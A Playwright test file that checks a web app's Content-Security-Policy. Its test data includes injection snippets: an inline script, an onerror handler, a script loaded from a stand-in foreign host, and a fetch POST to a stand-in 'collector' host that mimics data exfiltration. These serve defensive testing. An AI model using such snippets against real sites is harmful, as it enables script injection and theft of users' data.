// The app's Content-Security-Policy at work in the browser: what an injected script would try is
// refused, and no other site can frame the app. (Every other test fails on any violation: the
// app itself needs none of this.) These pages break the policy on purpose, so they run in contexts
// that are not watched.
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { BrowserErrors, backendURL, expect, test } from './fixtures';

const ATTEMPTS: [string, string][] = [
  ['an inline script', `const s = document.createElement('script'); s.textContent = 'window.ran = true'; document.head.append(s);`],
  ['an inline event handler', `const i = document.createElement('img'); i.setAttribute('onerror', 'window.ran = true'); i.src = 'data:,'; document.body.append(i);`],
  ['a script of another origin', `const s = document.createElement('script'); s.src = 'https://scripts.example/x.js'; document.head.append(s);`],
  ['a connection to another origin', `fetch('https://collector.example/', { method: 'POST', body: 'x' }).catch(() => {});`],
];

test('the page refuses what an injected script would do', async ({ browser }) => {
  const context = await browser.newContext({ baseURL: backendURL() });
  try {
    const page = await context.newPage();
    await page.goto('/login');
    for (const [what, code] of ATTEMPTS) {
      const outcome = await page.evaluate(
        (code) =>
          new Promise<{ ran: boolean; directives: string[] }>((resolve) => {
            const directives: string[] = [];
            const seen = (event: SecurityPolicyViolationEvent) => directives.push(event.effectiveDirective);
            document.addEventListener('securitypolicyviolation', seen);
            (window as { ran?: boolean }).ran = false;
            // The page's own script does what the injected one would; the policy judges each step.
            // eslint-disable-next-line @typescript-eslint/no-implied-eval -- the test is whether the page's policy lets eval-like code run
            (new Function(code) as () => void)();
            setTimeout(() => {
              document.removeEventListener('securitypolicyviolation', seen);
              resolve({ ran: (window as { ran?: boolean }).ran === true, directives });
            }, 300);
          }),
        code,
      ).catch((error: Error) => ({ ran: false, directives: [`refused before it ran: ${error.message.split('\n')[0]}`] }));
      expect(outcome.ran, what).toBe(false);
      expect(outcome.directives, what).not.toHaveLength(0);
    }
  } finally {
    await context.close();
  }
});

test('another site cannot show the app in a frame', async ({ browser }) => {
  // A site of its own on this machine frames one of its own pages beside the app: the first shows
  // that the refusal of the second comes from the app's headers, not from the browser's view of it.
  const site = createServer((request, response) => {
    const frames = [`/plain`, `${backendURL()}/login`].map((src) => `<iframe src="${src}"></iframe>`).join('');
    response.writeHead(200, { 'content-type': 'text/html' }).end(request.url === '/plain' ? '<!doctype html><title>Plain</title><p>plain</p>' : `<!doctype html><title>Site</title>${frames}`);
  });
  await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
  const context = await browser.newContext();
  try {
    const page = await context.newPage();
    const origin = `http://127.0.0.1:${(site.address() as AddressInfo).port}`;
    await page.goto(`${origin}/`);
    await expect.poll(() => page.frames().map((frame) => frame.url())).toEqual([`${origin}/`, `${origin}/plain`, 'chrome-error://chromewebdata/']);
    await expect(page.frames()[1]!.locator('p')).toHaveText('plain');
  } finally {
    await context.close();
    site.close();
  }
});

test('a violation fails the browser watch, even where a test expects console errors', async ({ browser }) => {
  const context = await browser.newContext({ baseURL: backendURL() });
  try {
    const errors = new BrowserErrors();
    errors.watch(context);
    errors.expect(/./);
    const page = await context.newPage();
    await page.goto('/login');
    const reported = page.waitForEvent('console', (message) => /Content Security Policy/.test(message.text()));
    await page.evaluate(() => document.head.append(Object.assign(document.createElement('script'), { textContent: 'window.ran = true' })));
    await reported;
    expect(() => errors.verify()).toThrow(/Content-Security-Policy violation: .*script-src/);
  } finally {
    await context.close();
  }
});
